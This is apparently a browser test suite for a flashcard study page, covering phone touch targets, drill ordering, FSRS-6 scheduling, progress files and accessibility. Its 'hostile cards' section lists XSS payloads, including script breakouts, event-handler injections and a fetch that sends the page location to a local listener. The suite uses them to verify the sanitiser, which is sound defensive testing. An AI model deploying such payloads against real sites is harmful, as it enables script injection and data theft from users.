// The study page (zandel-cli --export study) in headless Chromium, as on a phone: touch
// targets, taps and swipes, the drill's orders, FSRS-6 against ts-fsrs, progress kept over
// a reload and moved through a file, hostile cards, and axe-core in light and dark.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { createEmptyCard, fsrs } from 'ts-fsrs';
import { launchChromium } from './launch_chromium.mjs';
import { FSRS_START, presses, rows } from './study/shared_tables.mjs';
import { PHONE, axeViolations, exportStudyPage, numbered, openPhoneIn, settled, stored, storageSettled,
  tap, text, visible } from './study_page_support.mjs';

const cli = process.env.ZANDEL_CLI;
const axePath = createRequire(import.meta.url).resolve('axe-core/axe.min.js');

let browser;
let work;

before(async () => {
  assert.ok(cli, 'ZANDEL_CLI must be set');
  work = mkdtempSync(path.join(tmpdir(), 'study-page-'));
  browser = await launchChromium();
});

after(async () => {
  await browser?.close();
  if (work) rmSync(work, { recursive: true, force: true });
});

const studyPage = (name, cards) => exportStudyPage(work, name, cards);
const openPhone = (url, options) => openPhoneIn(browser, url, options);

// A finger moving sideways across the card.
async function swipe(page, direction) {
  const box = await page.locator('#card').boundingBox();
  const y = box.y + box.height / 2;
  const [from, to] = direction === 'left' ? [box.x + box.width - 20, box.x + 20]
    : [box.x + 20, box.x + box.width - 20];
  const cdp = await page.context().newCDPSession(page);
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: from, y }] });
  for (let step = 1; step <= 5; step++) {
    await cdp.send('Input.dispatchTouchEvent',
      { type: 'touchMove', touchPoints: [{ x: from + (to - from) * step / 5, y }] });
  }
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
  await cdp.detach();
  await settled(page);
}

describe('on a phone of 390 x 844', () => {
  let url;
  before(() => { url = studyPage('phone', numbered(25)); });

  // Every control that a finger can reach, in each state of the page: at least 48 x 48 CSS
  // pixels, and none on top of another.
  test('every interactive element is at least 48 x 48 and apart from the others', async () => {
    const { context, page, errors } = await openPhone(url);
    const targets = () => page.evaluate(() =>
      [...document.querySelectorAll('button, select, input, a[href], [tabindex]')]
        .filter((e) => e.getClientRects().length > 0 && getComputedStyle(e).visibility !== 'hidden')
        .map((e) => { const r = e.getBoundingClientRect();
          return { id: e.id || e.textContent.trim(), x: r.x, y: r.y, w: r.width, h: r.height }; }));
    const states = {
      question: async () => {},
      answer: async () => { await tap(page, '#show'); },
      typing: async () => { await tap(page, '#type-switch'); },
      drill: async () => { await tap(page, '#tab-drill'); },
      progress: async () => { await tap(page, '#tab-progress'); },
    };
    for (const [state, reach] of Object.entries(states)) {
      await page.reload();
      await page.waitForFunction(() => document.body.dataset.ready === 'true');
      await reach();
      const boxes = await targets();
      assert.ok(boxes.length >= 4, state);
      for (const b of boxes) {
        assert.ok(b.w >= 48 && b.h >= 48, `${state}: ${b.id} is ${b.w} x ${b.h}`);
        assert.ok(b.x >= 0 && b.x + b.w <= 390, `${state}: ${b.id} leaves the screen`);
      }
      for (let i = 0; i < boxes.length; i++) {
        for (let j = i + 1; j < boxes.length; j++) {
          const [a, b] = [boxes[i], boxes[j]];
          const apart = a.x + a.w <= b.x || b.x + b.w <= a.x || a.y + a.h <= b.y || b.y + b.h <= a.y;
          assert.ok(apart, `${state}: ${a.id} overlaps ${b.id}`);
        }
      }
      if (state === 'typing') await tap(page, '#type-switch');
    }
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('a tap shows the answer, a grade moves on, a swipe grades and steps the drill', async () => {
    const { context, page, errors } = await openPhone(url);
    assert.equal(await text(page, 'question'), 'question 0');
    assert.equal(await visible(page, 'answer'), false);
    await tap(page, '#card');
    assert.equal(await visible(page, 'answer'), true);
    assert.equal(await text(page, 'answer'), 'answer 0');
    assert.equal(await text(page, 'due-3'), '10\u00a0min');
    await tap(page, '.grade.good');
    assert.equal(await text(page, 'question'), 'question 1');
    assert.equal(await visible(page, 'grades'), false);
    await swipe(page, 'right'); // nothing to grade before the answer shows
    assert.equal(await text(page, 'question'), 'question 1');
    await tap(page, '#card');
    await swipe(page, 'right'); // Good
    assert.equal(await text(page, 'question'), 'question 2');
    await tap(page, '#card');
    await swipe(page, 'left'); // Again: back in a minute
    const state = await stored(page);
    assert.deepEqual(Object.values(state.cards).map((c) => [c.state, c.reps]),
      [[1, 1], [1, 1], [1, 1]]);
    assert.equal(await text(page, 'count-learned'), '3');

    await tap(page, '#tab-drill');
    assert.equal(await text(page, 'question'), 'question 0');
    await swipe(page, 'left');
    assert.equal(await text(page, 'question'), 'question 1');
    assert.equal(await text(page, 'drill-status'), 'Section\u00a01\u00a0\u00a0\u00a0Number\u00a02');
    await swipe(page, 'right');
    await swipe(page, 'right'); // no card before the first
    assert.equal(await text(page, 'question'), 'question 0');
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('a reload resumes the queue, the view and the drill where they were', async () => {
    const { context, page } = await openPhone(url);
    for (const grade of ['easy', 'easy', 'good']) {
      await tap(page, '#show');
      await tap(page, `.grade.${grade}`);
    }
    const before = await stored(page);
    const shown = await text(page, 'question');
    await storageSettled(page);
    await page.reload();
    await page.waitForFunction(() => document.body.dataset.ready === 'true');
    assert.equal(await text(page, 'question'), shown);
    assert.deepEqual(await stored(page), before);
    assert.equal(await text(page, 'count-learned'), '3');

    await tap(page, '#tab-drill');
    await tap(page, '#drill-section-on');
    await tap(page, '#drill-next');
    await tap(page, '#drill-qa');
    await storageSettled(page);
    await page.reload();
    await page.waitForFunction(() => document.body.dataset.ready === 'true');
    assert.equal(await page.locator('#tab-drill').getAttribute('aria-pressed'), 'true');
    assert.equal(await text(page, 'drill-status'), 'Section\u00a02\u00a0\u00a0\u00a0Number\u00a012');
    assert.equal(await text(page, 'question'), 'answer 11');
    assert.equal(await text(page, 'drill-qa'), 'AQ');
    await context.close();
  });

  test('Save progress, then Load progress in a fresh browser profile, gives the same state', async () => {
    const { context, page } = await openPhone(url);
    for (const grade of ['good', 'again', 'hard', 'easy']) {
      await tap(page, '#show');
      await tap(page, `.grade.${grade}`);
    }
    const state = await stored(page);
    await tap(page, '#tab-progress');
    const [download] = await Promise.all([page.waitForEvent('download'), tap(page, '#save')]);
    const file = path.join(work, 'phone.progress.json');
    await download.saveAs(file);
    assert.equal(download.suggestedFilename(), 'phone.progress.json');
    await context.close();

    const fresh = await openPhone(url);
    assert.deepEqual((await stored(fresh.page))?.cards ?? {}, {});
    await tap(fresh.page, '#tab-progress');
    await fresh.page.locator('#load-file').setInputFiles(file);
    await fresh.page.waitForFunction(() => /Loaded/.test(document.getElementById('file-note').textContent));
    const loaded = await stored(fresh.page);
    assert.deepEqual(loaded.cards, state.cards);
    assert.deepEqual(loaded.days, state.days);
    assert.equal(await text(fresh.page, 'count-learned'), '4');

    // A file of another deck is refused and changes nothing.
    const other = JSON.parse(readFileSync(file, 'utf8'));
    other.deck = 'urn:uuid:00000000-0000-5000-8000-000000000000';
    other.cards = {};
    writeFileSync(file, JSON.stringify(other));
    await fresh.page.locator('#load-file').setInputFiles(file);
    await fresh.page.waitForFunction(() => /another deck/.test(document.getElementById('file-note').textContent));
    assert.deepEqual((await stored(fresh.page)).cards, state.cards);
    assert.deepEqual(fresh.errors, []);
    await fresh.context.close();
  });

  // A progress file comes from anywhere: one entry that is not a card's state in the
  // page's form, and the file is refused whole with a count of what is wrong (the table of
  // bad files is the module test's); what is kept stays as it was.
  test('a progress file with entries that are not well formed is refused whole', async () => {
    const { context, page, errors } = await openPhone(url);
    await tap(page, '#show');
    await tap(page, '.grade.good');
    const before = await stored(page);
    const deck = await page.evaluate(() => JSON.parse(document.getElementById('deck-data').textContent).deck);
    const good = { state: 2, stability: 3.2, difficulty: 5, due: 1e12, last: 9e11, reps: 2, lapses: 0, step: 0 };
    const file = path.join(work, 'odd.progress.json');
    writeFileSync(file, JSON.stringify({ format: 'zandel-study-progress', version: 2, deck,
      retention: 2, newPerDay: 20,
      cards: { 'abc.def.0': good, 'abd.def.1': { ...good, state: 1.5 }, 'abe.def.0': { ...good, due: 'soon' } },
      days: { '2026-01-05': { reviews: 3, learned: 1 } } }));
    await tap(page, '#tab-progress');
    await page.locator('#load-file').setInputFiles(file);
    await page.waitForFunction(() => /not loaded/.test(document.getElementById('file-note').textContent));
    assert.match(await text(page, 'file-note'), /^odd\.progress\.json was not loaded: 3 of its entries are not valid \(abd\.def\.1: state; abe\.def\.0: due; retention\)\. Nothing was changed\.$/);
    const after = await stored(page);
    assert.deepEqual([after.cards, after.days, after.retention], [before.cards, before.days, 0.9]);
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('where storage is blocked the page says so and still works', async () => {
    const { context, page, errors } = await openPhone(url, { initScript: () => {
      Object.defineProperty(window, 'indexedDB', { get() {
        throw new DOMException('blocked', 'SecurityError'); } });
    } });
    assert.equal(await visible(page, 'storage-note'), true);
    assert.match(await text(page, 'storage-note'), /keeps no progress.*Save progress/);
    await tap(page, '#show');
    await tap(page, '.grade.good');
    assert.equal(await text(page, 'question'), 'question 1');
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('editing one card keeps the progress of every other card', async () => {
    const cards = numbered(3);
    const first = studyPage('edited', cards);
    const { context, page } = await openPhone(first);
    for (let k = 0; k < 3; k++) {
      await tap(page, '#show');
      await tap(page, '.grade.easy');
    }
    const before = await stored(page);
    cards[1] = ['question 1 (edited)', 'answer 1'];
    studyPage('edited', cards);
    await page.reload();
    await page.waitForFunction(() => document.body.dataset.ready === 'true');
    assert.equal(await text(page, 'question'), 'question 1 (edited)'); // new again, the others not due
    assert.equal(await text(page, 'count-new'), '1');
    await tap(page, '#show');
    await tap(page, '.grade.good');
    const after = await stored(page);
    for (const [key, card] of Object.entries(before.cards)) assert.deepEqual(after.cards[key], card);
    assert.equal(Object.keys(after.cards).length, 4);
    await context.close();
  });
});

describe('the drill', () => {
  // The viewer's orders from seed 1 on 45 cards, one press after the other (its own test's
  // table): the page must give the same.
  test('N, R10, R40 and RALL give the viewer\'s orders for the same presses', async () => {
    const { context, page, errors } = await openPhone(studyPage('orders', numbered(45)));
    await tap(page, '#tab-drill');
    for (const [label, order] of presses) {
      await tap(page, '#drill-order');
      assert.equal(await text(page, 'drill-order'), label);
      assert.deepEqual((await stored(page)).drill.order, order, label);
      // What shows is the card at the position of that order.
      await page.selectOption('#drill-section', '20');
      assert.equal(await text(page, 'question'), `question ${order[20]}`, label);
      await page.selectOption('#drill-section', '0');
    }
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('keys step, jump by sections, swap sides and give the hint four characters at a time', async () => {
    const { context, page } = await openPhone(studyPage('keys', [...numbered(24), ['le mot', 'the word here']]));
    await tap(page, '#tab-drill');
    const status = () => text(page, 'drill-status');
    await page.keyboard.press('ArrowRight');
    await page.keyboard.press('ArrowRight');
    assert.equal(await text(page, 'question'), 'question 2');
    await page.keyboard.press('PageDown');
    await page.keyboard.press('PageDown');
    await page.keyboard.press('PageDown'); // 30 is past the last card: stays
    assert.equal(await status(), 'Section\u00a03\u00a0\u00a0\u00a0Number\u00a021');
    await page.keyboard.press('ArrowLeft');
    await page.keyboard.press('PageUp'); // inside a section: to its start
    assert.equal(await status(), 'Section\u00a02\u00a0\u00a0\u00a0Number\u00a011');
    await page.selectOption('#drill-section', '20');
    for (let k = 0; k < 4; k++) await page.keyboard.press('ArrowRight');
    assert.equal(await text(page, 'question'), 'le mot');
    await tap(page, '#drill-hint');
    assert.equal(await text(page, 'hint'), 'Hint: the ');
    await tap(page, '#drill-hint');
    assert.equal(await text(page, 'hint'), 'Hint: the word');
    await page.evaluate(() => document.activeElement.blur()); // a focused button takes Space
    await page.keyboard.press(' ');
    assert.equal(await visible(page, 'answer'), true);
    await page.keyboard.press(' ');
    assert.equal(await status(), 'Section\u00a03\u00a0\u00a0\u00a0Number\u00a026');
    assert.equal(await text(page, 'card-note'), 'The end of the cards.');
    await page.keyboard.press('ArrowLeft');
    await tap(page, '#drill-qa');
    assert.equal(await text(page, 'question'), 'the word here');
    await context.close();
  });

  test('keys show the answer and grade in the review', async () => {
    const { context, page } = await openPhone(studyPage('review-keys', numbered(3)),
      { contextOptions: { isMobile: false, hasTouch: false } });
    await page.keyboard.press(' ');
    assert.equal(await visible(page, 'grades'), true);
    await page.keyboard.press('4');
    await settled(page);
    assert.equal(await text(page, 'question'), 'question 1');
    assert.equal((await stored(page)).cards[Object.keys((await stored(page)).cards)[0]].state, 2);
    await context.close();
  });
});

describe('typing the answer', () => {
  test('compares the typed text with the answer and marks what is missing and extra', async () => {
    const { context, page } = await openPhone(studyPage('typed', [['la maison', 'the house'],
      ['<b>gras</b>', 'bold <i>face</i>']]));
    await tap(page, '#type-switch');
    assert.equal(await page.locator('#type-switch').getAttribute('aria-checked'), 'true');
    await page.locator('#typed-input').fill('teh hose');
    await page.locator('#typed-input').press('Enter');
    assert.equal(await visible(page, 'answer'), true);
    const marks = await page.locator('#typed-result .diff > *').evaluateAll((parts) =>
      parts.map((p) => [p.tagName, p.textContent]));
    // Read in order, the kept and the missing parts make the answer, the kept and the
    // extra ones what was typed.
    const join = (kinds) => marks.filter(([tag]) => kinds.includes(tag)).map(([, t]) => t).join('');
    assert.equal(join(['SPAN', 'INS']), 'the house');
    assert.equal(join(['SPAN', 'DEL']), 'teh hose');
    assert.ok(marks.some(([tag]) => tag === 'INS') && marks.some(([tag]) => tag === 'DEL'));
    await tap(page, '.grade.good');
    await page.locator('#typed-input').fill('bold face');
    await page.locator('#typed-check').click();
    assert.equal(await page.locator('#typed-result').textContent(), 'Right.');
    await context.close();
  });
});

describe('reading aloud', () => {
  // Voices as a device lists them; only a local one in the deck's language (French) counts.
  const cases = [
    { name: 'no voice', voices: [], shown: false },
    { name: 'a network voice only', voices: [{ lang: 'fr-FR', localService: false }], shown: false },
    { name: 'a local voice of another language', voices: [{ lang: 'de-DE', localService: true }],
      shown: false },
    { name: 'a local French voice', voices: [{ lang: 'de-DE', localService: true },
      { lang: 'fr-CA', localService: true }], shown: true },
  ];
  const stubVoices = (voices) => {
    window.spoken = [];
    window.SpeechSynthesisUtterance = class { constructor(text) { this.text = text; } };
    speechSynthesis.getVoices = () => voices.map((v) => ({ ...v, name: v.lang, voiceURI: v.lang }));
    speechSynthesis.speak = (u) => window.spoken.push([u.text, u.lang]);
  };
  let url;
  before(() => { url = studyPage('aloud', numbered(2)); });
  for (const row of cases) {
    test(`${row.name}: the button is ${row.shown ? 'shown' : 'hidden'}`, async () => {
      const { context, page, errors } = await openPhone(url, { initScript: [stubVoices, row.voices] });
      assert.equal(await visible(page, 'speak'), row.shown);
      if (row.shown) {
        await tap(page, '#speak');
        await tap(page, '#show');
        await tap(page, '#speak');
        assert.deepEqual(await page.evaluate(() => window.spoken),
          [['question 0', 'fr-CA'], ['answer 0', 'fr-CA']]);
      }
      assert.deepEqual(errors, []);
      await context.close();
    });
  }
});

// FSRS-6: the page's own scheduler, run in Chromium, against ts-fsrs (test only) for the
// same grades at the same times. Each review comes when the card is due, or `late` days
// after that.
describe('FSRS-6 against ts-fsrs', () => {
  const START = FSRS_START;
  const DAY = 86400000;
  const oracle = ({ grades, late = 0, retention = 0.9 }) => {
    const scheduler = fsrs({ request_retention: retention, enable_fuzz: false });
    let card = createEmptyCard(new Date(START));
    let now = START;
    return grades.map((grade) => {
      card = scheduler.next(card, new Date(now), grade).card;
      const step = { state: card.state, stability: card.stability, difficulty: card.difficulty,
        due: card.due.getTime() - now };
      now = card.due.getTime() + (card.scheduled_days > 0 ? late * DAY : 0);
      return step;
    });
  };

  test('the same stability, difficulty and next review after each grade', async () => {
    const { context, page } = await openPhone(studyPage('fsrs', numbered(1)));
    for (const row of rows) {
      const ours = await page.evaluate(({ row, START, DAY }) => {
        let card = StudyFsrs.newCard();
        let now = START;
        return row.grades.map((grade) => {
          card = StudyFsrs.review(card, grade, now, row.retention ?? 0.9);
          const step = { state: card.state, stability: card.stability,
            difficulty: card.difficulty, due: card.due - now };
          now = card.due + (card.interval > 0 ? (row.late ?? 0) * DAY : 0);
          return step;
        });
      }, { row, START, DAY });
      assert.deepEqual(ours, oracle(row), JSON.stringify(row));
    }
    await context.close();
  });
});

describe('hostile cards', () => {
  let listener;
  let hits = 0;
  let server = '';
  before(async () => {
    listener = createServer((request, response) => { hits += 1; response.end(); });
    await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
    server = `http://127.0.0.1:${listener.address().port}`;
  });
  after(() => new Promise((resolve) => listener.close(resolve)));

  // The card inputs of the sanitiser's table, and cards that aim at a listener of ours.
  const hostile = (server) => [
    ['<script>alert(1)</script>', '<img src=x onerror=alert(1)>'],
    ['<span class="x" onclick=\'go()\'>a</span>', '<b title="a>b">x</b>'],
    ['What does <div> do?', '<!-- c -->'],
    ['a < b and <b', '<b title="x>y'],
    [']]>', '<b><i>x'],
    ['x</b></span>y', '<b><i>x</b>y</i>'],
    ['Q&A & more', '&eacute;&amp;&lt;&#65;&#x42;'],
    ['&nosuch; &#0; &#xD800;', '<ruby>\u6f22<rp>(</rp><rt>kan</rt><rp>)</rp></ruby>'],
    ['</script><script>alert(1);window.pwned=1</script>', '\\";window.pwned=1;//'],
    ['</script><!--<script>', 'one\u2028two\u2029three'],
    [`<img src=x onerror="fetch('${server}/'+document.location)">`, `<img src=${server}/i.png>`],
    [`<iframe src="${server}/f"></iframe>`, `<link rel=stylesheet href=${server}/s.css>`],
    [`<b onmouseover=alert(3) style="background:url(${server}/b)">bold</b>`,
      '<a href="javascript:alert(4)">link</a>'],
    [`<style>@import url(${server}/s.css);</style>`, `<object data=${server}/o></object>`],
    [`<video src=${server}/v autoplay></video>`, '<body onload=alert(5)>'],
  ];
  const kept = new Set(['B', 'I', 'U', 'S', 'EM', 'STRONG', 'SMALL', 'MARK', 'SUP', 'SUB', 'BR',
    'SPAN', 'RUBY', 'RT', 'RP']);

  test('make no request, run no script, and show only the kept elements', async () => {
    const cards = hostile(server);
    const { context, page, errors, dialogs, requests } = await openPhone(studyPage('Q&A <x>', cards));
    assert.equal(await page.title(), 'Q&A <x>');
    assert.equal(await text(page, 'deck-title'), 'Q&A <x>');
    await tap(page, '#tab-drill');
    for (let k = 0; k < cards.length; k++) {
      await tap(page, '#card');
      const fields = await page.evaluate(() => ['question', 'answer'].map((id) => {
        const elements = [...document.querySelectorAll(`#${id} *`)];
        return { names: elements.map((e) => e.tagName),
          attributes: elements.reduce((n, e) => n + e.attributes.length, 0) };
      }));
      for (const field of fields) {
        assert.ok(field.names.every((name) => kept.has(name)), `card ${k}: ${field.names}`);
        assert.equal(field.attributes, 0, `card ${k}`);
      }
      await page.locator('#question').hover();
      await page.keyboard.press('ArrowRight');
    }
    await page.goto(page.url()); // the review, too, shows every card
    await page.waitForFunction(() => document.body.dataset.ready === 'true');
    await tap(page, '#tab-review');
    for (let k = 0; k < cards.length; k++) {
      await tap(page, '#show');
      await tap(page, '.grade.easy');
    }
    assert.equal(await text(page, 'count-learned'), String(cards.length));
    await page.waitForTimeout(200);
    assert.equal(await page.evaluate(() => window.pwned), undefined);
    assert.deepEqual(requests, []);
    assert.equal(hits, 0);
    assert.deepEqual(dialogs, []);
    assert.deepEqual(errors, []);
    await context.close();
  });
});

// axe-core, injected past the page's policy, on every state of the page, light and dark.
describe('axe-core', () => {
  for (const colorScheme of ['light', 'dark']) {
    test(`no violation in any state, ${colorScheme}`, async () => {
      const url = studyPage('axe', [['la maison', 'the house'], ['le chat', '<b>the</b> cat'],
        ['l\'\u00e9t\u00e9', 'the summer']]);
      const context = await browser.newContext({ ...PHONE, bypassCSP: true, colorScheme });
      const { page, errors } = await openPhone(url, { context });
      await page.addScriptTag({ path: axePath });
      const check = async (state) => {
        assert.deepEqual(await axeViolations(page), [], `${colorScheme}, ${state}`);
      };
      await check('question');
      await tap(page, '#type-switch');
      await check('typing the answer');
      await page.locator('#typed-input').fill('the hose');
      await page.locator('#typed-input').press('Enter');
      await check('answer shown with the grades and the comparison');
      await tap(page, '#type-switch');
      await tap(page, '.grade.good');
      await tap(page, '#show');
      await check('answer shown with the grades');
      await tap(page, '.grade.again');
      await tap(page, '#tab-progress');
      await check('progress');
      await tap(page, '#tab-drill');
      await tap(page, '#drill-hint');
      await check('drill with a hint');
      assert.deepEqual(errors, []);
      await context.close();
    });
  }
});
